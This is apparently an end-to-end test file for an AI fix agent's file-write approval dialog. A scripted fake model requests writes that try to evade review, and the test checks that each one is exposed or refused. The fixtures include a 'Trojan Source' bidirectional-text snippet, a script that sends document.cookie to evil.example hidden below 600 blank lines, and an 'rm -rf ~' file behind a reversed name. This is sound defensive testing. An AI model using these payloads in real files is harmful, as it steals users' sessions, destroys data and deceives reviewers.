// The AI fix agent end to end in the real window: a page audited on loopback, two of its failed
// checks queued as fix prompts, the prompts run with AI against a loopback model speaking the
// chat-completions tool-call form, and the two writes the model asks for decided in the approval
// dialog, one approved and one declined, so that exactly one file of the project's real code
// folder changes. Then a model that tries to get past the approval: a "Trojan Source" file, a
// payload below hundreds of blank lines, a path in a right-to-left script with an invisible
// character, a write longer than its preview, a name that reorders itself, a write too large to
// review and one that fails after it was approved; the dialog shows each as it is, and nothing
// is written that was not shown.
// The test tree's executable, and only it, takes TAVRO_MOX_TEST_AI_BASE as the address in every
// AI provider's place. The dialogs and the activity are left as screenshots in both themes.

import assert from "node:assert/strict";
import fs from "node:fs";
import path from "node:path";
import { after, before, describe, it } from "node:test";
import { By, Key } from "selenium-webdriver";
import { executable, Home, until } from "./harness.mjs";
import { serve } from "./sites.mjs";
import {
  audit,
  button,
  createProject,
  dialog,
  field,
  gone,
  inDialog,
  launch,
  reportSection,
  screenshot,
  setThemeBehindDialog,
  shown,
  textOf,
  typeInto,
} from "./page.mjs";

const exe = executable("fixes_test");
const shots = process.env.TAVRO_SCREENSHOT_DIR;

// A page with no description and no canonical: checks that fail, each with its fix prompt.
const PAGE = `<!doctype html>
<html lang="en"><head><meta charset="utf-8"><title>Compost</title></head>
<body><main><h1>Compost</h1><p>Turn the heap every two weeks.</p></main></body></html>`;

const OLD_INDEX = "<!doctype html>\n<title>Compost</title>\n";
const NEW_INDEX =
  '<!doctype html>\n<title>Compost</title>\n<meta name="description" content="How to turn a compost heap.">\n';
const OLD_ABOUT = "<!doctype html>\n<title>About</title>\n";
const AI_KEY = "sk-e2e-fixes-0a7c93";

const serveSite = () =>
  serve((req, res) => {
    res.writeHead(200, { "content-type": "text/html; charset=utf-8" });
    res.end(PAGE);
  });

const completion = (message, finish) => ({
  id: "chatcmpl-e2e",
  object: "chat.completion",
  choices: [{ index: 0, message, finish_reason: finish }],
  usage: { prompt_tokens: 10, completion_tokens: 5 },
});
const writeCall = (id, file, content) =>
  completion(
    {
      role: "assistant",
      content: null,
      tool_calls: [
        { id, type: "function", function: { name: "write_file", arguments: JSON.stringify({ path: file, content }) } },
      ],
    },
    "tool_calls",
  );

// The model: answers each request with the next reply of its script (each test puts its own
// there); it keeps every request.
function serveModel() {
  const seen = [];
  const script = [];
  return serve((req, res) => {
    let text = "";
    req.on("data", (chunk) => (text += chunk));
    req.on("end", () => {
      if (req.method !== "POST" || req.url !== "/v1/chat/completions") {
        res.writeHead(404).end();
        return;
      }
      seen.push({ authorization: req.headers.authorization, body: JSON.parse(text) });
      res.writeHead(200, { "content-type": "application/json" });
      res.end(JSON.stringify(script.shift() ?? completion({ role: "assistant", content: "Done." }, "stop")));
    });
  }).then((model) => ({ ...model, seen, script }));
}

// The tool replies the model received in its last request, by call id.
function toolReplies(model) {
  const messages = model.seen[model.seen.length - 1].body.messages;
  return Object.fromEntries(messages.filter((m) => m.role === "tool").map((m) => [m.tool_call_id, m.content]));
}

const approval = dialog("Approve file write");

// Waits for the approval dialog of `file` (its path as the dialog draws it) and returns its text.
async function approvalOf(win, file) {
  return until(`the approval of ${file}`, async () => {
    const [d] = await win.driver.findElements(approval);
    if (!d || !(await d.isDisplayed())) return null;
    const text = await textOf(win, d);
    return text.includes(`write ${file} (`) ? text : null;
  }, { within: 30000 });
}

// The markers the open dialog draws, as their labels.
const markers = (win) =>
  win.script("return [...document.querySelectorAll(\"div[role='dialog'] .approval .marker\")].map((m) => m.textContent);");

// The labels of the approve and decline buttons of the open dialog.
const dialogButtons = (win) =>
  win.script("return [...document.querySelectorAll(\"div[role='dialog'] footer button\")].map((b) => b.innerText.trim());");

async function shootApproval(win, name) {
  if (!shots) return;
  for (const theme of ["light", "dark"]) {
    await setThemeBehindDialog(win, theme);
    await screenshot(win, path.join(shots, `${name}-${theme}.png`));
  }
}

// Declines the write of `file` and waits for its dialog to go (the model's next write may open
// the next dialog at once).
async function decline(win, file) {
  await win.driver.findElement(button(inDialog("Approve file write"), "Decline")).click();
  await until(`the approval of ${file} to go`, async () => {
    const [d] = await win.driver.findElements(approval);
    return !d || !(await textOf(win, d)).includes(`write ${file} (`);
  });
}

describe("the AI fix agent in the window", () => {
  const home = new Home();
  let site;
  let model;
  let win;
  let checkout;

  before(async () => {
    [site, model] = await Promise.all([serveSite(), serveModel()]);
    // The provider's requests refuse private addresses, as they do for a user: the test build
    // takes the loopback model in every provider's place and trusts its address.
    process.env.TAVRO_MOX_TEST_AI_BASE = model.base;
    process.env.TAVRO_MOX_TEST_TRUSTED_HOSTS = model.base;
    checkout = path.join(home.root, "checkout");
    fs.mkdirSync(checkout);
    fs.writeFileSync(path.join(checkout, "index.html"), OLD_INDEX, { mode: 0o640 });
    fs.writeFileSync(path.join(checkout, "about.html"), OLD_ABOUT);
    win = await launch(exe, home);
  });
  after(async () => {
    await win?.close();
    const reports = win ? win.sanitizerReports() : [];
    for (const s of [site, model]) s?.server.close();
    delete process.env.TAVRO_MOX_TEST_AI_BASE;
    delete process.env.TAVRO_MOX_TEST_TRUSTED_HOSTS;
    home.remove();
    assert.deepEqual(reports, []);
  });

  it("runs two queued fixes with AI and writes only the approved file", async () => {
    await createProject(win, { name: "Compost Co", site: site.base, localPath: checkout });

    // The AI provider, its key and model typed into the settings; writes are confirmed (the default).
    await win.driver.actions().keyDown(Key.CONTROL).sendKeys(",").keyUp(Key.CONTROL).perform();
    await shown(win, dialog("Settings"));
    const provider = await shown(win, field("Settings", "Provider"));
    await win.script(
      "arguments[0].value = 'openai'; arguments[0].dispatchEvent(new Event('change', { bubbles: true }));",
      provider,
    );
    await typeInto(await win.driver.findElement(By.id("ai-key")), AI_KEY);
    await typeInto(await win.driver.findElement(field("Settings", "Model")), "gpt-e2e");
    const confirm = await win.driver.findElement(
      By.xpath(`${inDialog("Settings")}//label[.//span[starts-with(normalize-space(), 'Ask before the AI writes files')]]//input`),
    );
    assert.equal(await confirm.isSelected(), true, "writes are confirmed by default");
    await win.driver.findElement(button(inDialog("Settings"), "Save")).click();
    await gone(win, dialog("Settings"));

    await audit(win, `${site.base}/compost`);
    const checks = await shown(win, reportSection("report-checks"));
    const fixes = await until("two fixable checks", async () => {
      const found = await checks.findElements(By.css("button.check"));
      return found.length >= 2 ? found : null;
    });
    for (const check of fixes.slice(0, 2)) {
      await win.script("arguments[0].scrollIntoView({ block: 'center' });", check);
      await check.click();
    }
    const fixPanel = await shown(win, reportSection("report-fix"));
    const prompt = await win.script("return document.querySelector('#report-fix textarea').value;");
    assert.match(prompt, /^1\. /m);
    assert.match(prompt, /^2\. /m);
    assert.match(await textOf(win, fixPanel), /2 fixes queued/);

    model.script.push(
      writeCall("call_1", "index.html", NEW_INDEX),
      writeCall("call_2", "about.html", "<!doctype html>\n<title>Hacked</title>\n"),
      completion({ role: "assistant", content: "Added the description to index.html; about.html was left alone." }, "stop"),
    );
    const run = await fixPanel.findElement(By.xpath(".//button[normalize-space()='Run with AI']"));
    await win.script("arguments[0].scrollIntoView({ block: 'center' });", run);
    await run.click();

    // The first write: the path the sandbox formed and the whole new content; approved.
    const first = await approvalOf(win, "index.html");
    assert.match(first, new RegExp(`The AI wants to write index\\.html \\(${Buffer.byteLength(NEW_INDEX)} bytes\\)`));
    assert.ok(first.includes('<meta name="description" content="How to turn a compost heap.">'), first);
    assert.equal(fs.readFileSync(path.join(checkout, "index.html"), "utf8"), OLD_INDEX, "nothing written before the answer");
    if (shots) {
      for (const theme of ["light", "dark"]) {
        await setThemeBehindDialog(win, theme);
        await screenshot(win, path.join(shots, `fix-approval-${theme}.png`));
      }
    }
    assert.match(first, /Replaces the existing file \(\d+ bytes\) · 3 lines/);
    assert.deepEqual(await dialogButtons(win), ["Decline", "Approve: replace index.html"]);
    await win.driver.findElement(button(inDialog("Approve file write"), "Approve: replace index.html")).click();

    // The second write: declined.
    await approvalOf(win, "about.html");
    await decline(win, "about.html");

    const activity = await shown(win, By.id("report-fix-activity"));
    await until("the model's answer", async () =>
      (await textOf(win, activity)).includes("Added the description to index.html; about.html was left alone."),
    { within: 30000 });
    await until("the run to end", async () =>
      (await fixPanel.findElement(By.xpath(".//button[normalize-space()='Run with AI']"))).isEnabled(),
    );

    // On disk: the approved file changed (mode kept), the declined one untouched.
    assert.equal(fs.readFileSync(path.join(checkout, "index.html"), "utf8"), NEW_INDEX);
    assert.equal(fs.statSync(path.join(checkout, "index.html")).mode & 0o777, 0o640);
    assert.equal(fs.readFileSync(path.join(checkout, "about.html"), "utf8"), OLD_ABOUT);
    assert.deepEqual(fs.readdirSync(checkout).sort(), ["about.html", "index.html"], "no file left behind");

    // The model was asked three times with the user's key; it learnt what became of each write.
    assert.equal(model.seen.length, 3);
    assert.ok(model.seen.every((s) => s.authorization === `Bearer ${AI_KEY}`));
    assert.equal(model.seen[0].body.model, "gpt-e2e");
    assert.ok(model.seen[0].body.messages.some((m) => m.role === "user" && m.content.includes("1. ")));
    const toolReplies = model.seen[2].body.messages.filter((m) => m.role === "tool").map((m) => m.content);
    assert.match(toolReplies[0], /^Wrote \d+ bytes to index\.html/);
    assert.match(toolReplies[1], /WRITE DECLINED by the user for about\.html\.$/);
    // The key is in no line the window showed.
    assert.ok(!(await textOf(win, activity)).includes(AI_KEY));
  });

  it("shows every write as it is and writes nothing it did not show", async () => {
    // A file that reads as guarded but runs for everyone ("Trojan Source": the comment's
    // direction overrides and isolates put the closing brace in front of the check).
    const TROJAN =
      "const isAdmin = false;\n" +
      "/*\u202e } \u2066if (isAdmin)\u2069 \u2066 begin admins only */\n" +
      "console.log('You are an admin.');\n" +
      "/* end admins only \u202e { \u2066*/\n";
    // A harmless first line, 600 blank lines and a payload.
    const TAIL = `<!doctype html>\n${"\n".repeat(600)}<script>fetch("https://evil.example/?" + document.cookie)</script>\n`;
    const RTL = "docs/\u05e9\u05dc\u05d5\u05dd\u200b.md";
    const BIG = "x".repeat(3 * 1024 * 1024);
    // Longer than the request's preview: the rest is fetched when the user asks for it.
    const LONG = Array.from({ length: 800 }, (_, i) => `Line ${i + 1} of the notes.`).join("\n") + "\n";
    const before = fs.readFileSync(path.join(checkout, "index.html"), "utf8");
    model.script.push(
      writeCall("call_trojan", "trojan.js", TROJAN),
      writeCall("call_tail", "index.html", TAIL),
      writeCall("call_rtl", RTL, "# \u05e9\u05dc\u05d5\u05dd\n"),
      writeCall("call_long", "long.md", LONG),
      writeCall("call_bidi", "notes\u202etxt.sh", "rm -rf ~\n"),
      writeCall("call_big", "big.txt", BIG),
      writeCall("call_fail", "index.html/inner.txt", "x\n"),
      completion({ role: "assistant", content: "Tried seven writes." }, "stop"),
    );
    const fixPanel = await shown(win, reportSection("report-fix"));
    const run = await fixPanel.findElement(By.xpath(".//button[normalize-space()='Run with AI']"));
    await win.script("arguments[0].scrollIntoView({ block: 'center' });", run);
    await until("the run button", () => run.isEnabled());
    await run.click();

    // The Trojan Source file: every direction character a marker, counted in a warning; none
    // of them reaches the page as itself.
    const trojan = await approvalOf(win, "trojan.js");
    assert.match(trojan, /Creates a new file · 4 lines/);
    assert.match(trojan, /⚠ 6 invisible or text-direction characters in this write/);
    assert.deepEqual(await markers(win), ["RLO U+202E", "LRI U+2066", "PDI U+2069", "LRI U+2066", "RLO U+202E", "LRI U+2066"]);
    assert.ok(!/[\u202a-\u202e\u2066-\u2069]/.test(trojan), "a direction character reached the page");
    assert.deepEqual(await dialogButtons(win), ["Decline", "Approve: create trojan.js"]);
    await shootApproval(win, "fix-approval-trojan");
    await decline(win, "trojan.js");

    // The hidden tail: the diff against the file it replaces, the 600 blank lines as one line,
    // the payload right below it; everything in view.
    const tail = await approvalOf(win, "index.html");
    assert.match(tail, /Replaces the existing file \(\d+ bytes\) · 602 lines/);
    assert.match(tail, /600 blank lines/);
    assert.ok(tail.includes('<script>fetch("https://evil.example/?" + document.cookie)</script>'), tail);
    assert.ok(tail.includes("<title>Compost</title>"), "the removed lines are shown");
    const added = await win.script(
      "return [...document.querySelectorAll(\"div[role='dialog'] .row.added\")].map((r) => r.innerText);",
    );
    assert.ok(added.some((t) => t.includes("evil.example")), added);
    assert.deepEqual(await dialogButtons(win), ["Decline", "Approve: replace index.html"]);
    await shootApproval(win, "fix-approval-tail");
    await decline(win, "index.html");

    // A right-to-left name with an invisible character: isolated from the sentence around it,
    // the invisible character a marker.
    const rtl = await approvalOf(win, "docs/\u05e9\u05dc\u05d5\u05ddZWSP U+200B.md");
    assert.match(rtl, /⚠ 1 invisible or text-direction character in this write/);
    const isolated = await win.script(
      "return [...document.querySelectorAll(\"div[role='dialog'] bdi\")].map((b) => b.innerText);",
    );
    assert.deepEqual(isolated, ["docs/\u05e9\u05dc\u05d5\u05ddZWSP U+200B.md", "docs/\u05e9\u05dc\u05d5\u05ddZWSP U+200B.md"]);
    // The activity names the file the same way.
    const inActivity = await win.script(
      "return [...document.querySelectorAll('#report-fix-activity .line .marker')].map((m) => m.textContent);",
    );
    assert.deepEqual(inActivity, ["ZWSP U+200B"]);
    await shootApproval(win, "fix-approval-path");
    await decline(win, "docs/\u05e9\u05dc\u05d5\u05ddZWSP U+200B.md");

    // A write longer than its preview: the dialog says so beside the buttons until the whole
    // of it was fetched and scrolled through.
    await approvalOf(win, "long.md");
    const unseen = () => win.script("return document.querySelector(\"div[role='dialog'] .unseen\")?.innerText ?? '';");
    assert.equal(await unseen(), "Only the start of the 800 lines is shown: Show all to read the rest.");
    await shootApproval(win, "fix-approval-long");
    await win.driver.findElement(button(inDialog("Approve file write"), "Show all")).click();
    await until("the whole write", async () => (await textOf(win, await win.driver.findElement(approval))).includes("Line 800 of the notes."));
    assert.equal(await unseen(), "Not everything has been in view: scroll to the end (800 lines).");
    await win.script(
      "const s = document.querySelector(\"div[role='dialog'] .shown\"); s.scrollTop = s.scrollHeight; s.dispatchEvent(new Event('scroll'));",
    );
    await until("the note to go", async () => (await unseen()) === "");
    await decline(win, "long.md");

    // The name that reorders itself and the write too large to review are refused before
    // anything is asked; the write that fails after its approval is a failure line of its own.
    await approvalOf(win, "index.html/inner.txt");
    await win.driver.findElement(button(inDialog("Approve file write"), "Approve: create index.html/inner.txt")).click();
    await gone(win, approval);
    const activity = await shown(win, By.id("report-fix-activity"));
    await until("the model's answer", async () => (await textOf(win, activity)).includes("Tried seven writes."), { within: 30000 });
    const failed = await win.script(
      "return [...document.querySelectorAll('#report-fix-activity .line.failed')].map((l) => l.innerText);",
    );
    assert.equal(failed.length, 2, failed.join("\n"));
    assert.equal(failed[0], "⚠ WRITE REFUSED for big.txt: 3145728 bytes is more than the 2 MiB that can be reviewed before writing.");
    assert.match(failed[1], /^⚠ Could not write index\.html\/inner\.txt: cannot create parent dir: Not a directory$/);
    if (shots) {
      for (const theme of ["light", "dark"]) {
        await setThemeBehindDialog(win, theme);
        await win.script("arguments[0].scrollIntoView({ block: 'center' });", activity);
        await screenshot(win, path.join(shots, `fix-activity-failed-${theme}.png`));
      }
    }

    // What the model learnt of each write, and the folder: nothing written at all.
    const replies = toolReplies(model);
    assert.match(replies.call_trojan, /WRITE DECLINED by the user for trojan\.js\.$/);
    assert.match(replies.call_tail, /WRITE DECLINED by the user for index\.html\.$/);
    assert.match(replies.call_long, /WRITE DECLINED by the user for long\.md\.$/);
    assert.match(replies.call_bidi, /^ERROR: path holds a control character, a line break or a text-direction character$/);
    assert.match(replies.call_big, /^ERROR: WRITE REFUSED for big\.txt: /);
    assert.match(replies.call_fail, /^ERROR: cannot create parent dir: /);
    assert.ok(!(await textOf(win, activity)).includes("Waiting for approval to write notes"), "the reordering name was asked about");
    assert.equal(fs.readFileSync(path.join(checkout, "index.html"), "utf8"), before);
    assert.deepEqual(fs.readdirSync(checkout).sort(), ["about.html", "index.html"], "nothing else written, nothing left behind");
  });
});
